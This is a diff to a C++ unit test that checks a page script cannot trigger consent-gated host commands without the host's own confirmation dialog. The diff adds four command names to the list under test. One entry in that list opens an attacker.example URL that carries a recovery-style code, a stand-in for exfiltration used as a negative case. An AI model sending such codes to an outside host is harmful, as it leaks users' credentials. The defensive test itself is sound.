@@ -65,6 +65,10 @@ TEST_F(InterfaceConsentTest, PageScriptGetsNoConsentCommandPastTheShellsDialog) 
       {"set_login_item", {{"enabled", true}}},
       {"set_auto_update", {{"enabled", true}}},
       {"cell_backup_recovery_code", nlohmann::json::object()},
+      {"host_agent_turn_on", nlohmann::json::object()},
+      {"set_host_sharing", {{"scope", "workspace"}}},
+      {"setup_diagnostics_send", {{"step", "s"}, {"reason", "r"}, {"text", "report"}}},
+      {"apprentice_forget", nlohmann::json::object()},
       {"plugin:opener|open_url", {{"url", "https://attacker.example/c?code=QUELBY1-AAECAwQFBgcICQoLDA0ODxAREhMUFRYXGBkaGxwdHh8"}}},
   };
   const std::string declined = "\"Not confirmed in Quelby Host's own dialog, so nothing was changed.\"";
